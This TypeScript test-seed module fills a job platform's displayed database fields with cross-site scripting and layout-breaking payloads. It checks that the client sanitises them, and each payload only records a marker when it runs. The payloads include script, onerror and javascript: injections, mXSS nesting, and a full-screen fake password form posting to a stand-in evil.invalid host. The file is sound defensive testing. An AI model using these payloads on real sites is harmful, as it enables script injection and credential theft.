// The hostile seed (SANDBOX_SEED=hostile, or a test control reset with seed "hostile"): after the
// demo seed, every text and HTML field that the client shows is overwritten with content that
// tries to run script, to leave the app, to cover the screen, or to break the layout. Nothing of
// it may run or push a screen wider than the phone.
//
// Every payload that manages to run records itself in `window.__hostile`, which the browser
// test reads. An area with new tables adds its shown columns to HOSTILE_FIELDS.
import type { DB } from '../db/schema'

export type SeedKind = 'demo' | 'hostile'

/** How a column is shown: as text, as server HTML (sanitised), as a link, or as a JSON list of paragraphs. */
export type FieldKind = 'text' | 'html' | 'link' | 'paragraphs'

/** Code that marks a payload as having run. */
const RAN = (tag: string) => `(window.__hostile=window.__hostile||[]).push('${tag}')`

/** A word far wider than a phone screen: nothing to break it at. */
export const LONG_WORD = 'W'.repeat(40) + 'https://example.invalid/' + 'a1'.repeat(60)

/** Texts that script or layout would misread if they were not shown as text. */
export const TEXT_PAYLOADS: readonly string[] = [
  `<img src=x onerror="${RAN('img')}">图片`,
  `<script>${RAN('script')}</script>脚本`,
  `<svg onload="${RAN('svg')}"></svg>矢量图`,
  `"><img src=x onerror=${RAN('attr')}>引号`,
  `<a href="javascript:${RAN('jslink')}">点我</a>链接`,
  `{{constructor.constructor("${RAN('template')}")()}}模板`,
  `\u202e右至左标记\u202c\u200f阿拉伯文 العربية`,
  LONG_WORD,
]

/** Server HTML that the rich-text view must show as formatted text only. */
export const HTML_PAYLOADS: readonly string[] = [
  `<p>第一段<br/>第二行</p><img src=x onerror="${RAN('html-img')}"><script>${RAN('html-script')}</script>`,
  `<svg><animate onbegin="${RAN('html-animate')}" attributeName=x dur=1s></animate></svg><svg onload="${RAN('html-svg')}"></svg>`,
  `<div style="position:fixed;top:0;left:0;right:0;bottom:0;z-index:99999;background:#fff"><form action="http://evil.invalid/steal"><input type="password" name="p" placeholder="请输入密码"><button>登录</button></form></div>`,
  `<a href="javascript:${RAN('html-jslink')}">javascript 链接</a> <a href="http://evil.invalid/" target="_self">外部链接</a>`,
  `<iframe src="javascript:parent.${RAN('html-iframe')}"></iframe><object data="data:text/html,<script>${RAN('html-object')}</script>"></object><embed src="x">`,
  `<math><mtext><table><mglyph><style><img src=x onerror="${RAN('html-mxss')}"></style></mglyph></table></mtext></math>`,
  `<table width="2000"><tr><td>${LONG_WORD}</td></tr></table><img src="x.png" width="2000" height="10"><pre>${LONG_WORD}</pre>`,
  `<p>\u202e右至左标记\u202c 混排 العربية</p><style>body{display:none}</style><p>${LONG_WORD}</p>`,
]

/** Addresses that must never open (only http and https addresses do). */
export const LINK_PAYLOADS: readonly string[] = [
  `javascript:${RAN('href')}`,
  `data:text/html,<script>${RAN('data-href')}</script>`,
  ` JavaScript:${RAN('href-case')}`,
  `vbscript:msgbox(1)`,
]

/** The shown columns of each table. Only free texts: ids, codes, dates and picture paths keep their values. */
export const HOSTILE_FIELDS: Readonly<Record<string, Readonly<Record<string, FieldKind>>>> = {
  merchants: {
    company_name: 'text', short_name: 'text', company_email: 'text', mail_address: 'text', contact_person: 'text',
    lglper_name: 'text', lglper_email: 'text', company_desc: 'html',
  },
  workers: { real_name: 'text', expect_jobs: 'text', expect_place: 'text', self_introduction: 'text', email: 'text' },
  work_records: { position_name: 'text', company_name: 'text' },
  educations: { school_name: 'text', major: 'text' },
  banners: { title: 'text', page: 'link', body: 'paragraphs' },
  news: { title: 'text', subtitle: 'text', content: 'html' },
  sys_messages: { module: 'text', content: 'text' },
  applications: { position_name: 'text' },
  account_movements: { explains: 'text' },
  areas: { city_name: 'text' },
  dict_items: { item_label: 'text' },
  positions: { name: 'text', address: 'text', street: 'text', description: 'text' },
  engagements: { position_name: 'text', cancel_reason: 'text' },
  work_logs: { title: 'text' },
  ratings: { content: 'text' },
}

/** The value of a field: the payloads rotate by row and column, so each list shows all of them. */
function payload(kind: FieldKind, row: number, column: number): string {
  const pick = (list: readonly string[]) => list[(row + column) % list.length]
  switch (kind) {
    case 'text':
      return pick(TEXT_PAYLOADS)
    case 'html':
      return pick(HTML_PAYLOADS)
    case 'link':
      return pick(LINK_PAYLOADS)
    case 'paragraphs':
      return JSON.stringify([pick(TEXT_PAYLOADS), pick(HTML_PAYLOADS), LONG_WORD])
  }
}

/** Overwrites the shown fields of every seeded row; tables or columns that do not exist are passed over. */
export function applyHostileData(db: DB): void {
  const tables = new Set(db.prepare("SELECT name FROM sqlite_master WHERE type = 'table'").pluck().all() as string[])
  db.transaction(() => {
    for (const [table, fields] of Object.entries(HOSTILE_FIELDS)) {
      if (!tables.has(table)) continue
      const columns = new Set((db.prepare(`PRAGMA table_info("${table}")`).all() as Array<{ name: string }>).map((c) => c.name))
      const rows = db.prepare(`SELECT rowid AS id FROM "${table}" ORDER BY rowid`).pluck().all() as number[]
      Object.entries(fields).forEach(([column, kind], c) => {
        if (!columns.has(column)) return
        const update = db.prepare(`UPDATE "${table}" SET "${column}" = ? WHERE rowid = ?`)
        // The first link to one of the platform's own pages keeps it, so that page (which shows
        // the other hostile fields) opens too.
        const kept = kind === 'link' ? (db.prepare(`SELECT rowid FROM "${table}" WHERE "${column}" LIKE '/%' ORDER BY rowid LIMIT 1`).pluck().get() as number | undefined) : undefined
        rows.forEach((id, r) => {
          if (id !== kept) update.run(payload(kind, r, c), id)
        })
      })
    }
  })()
}
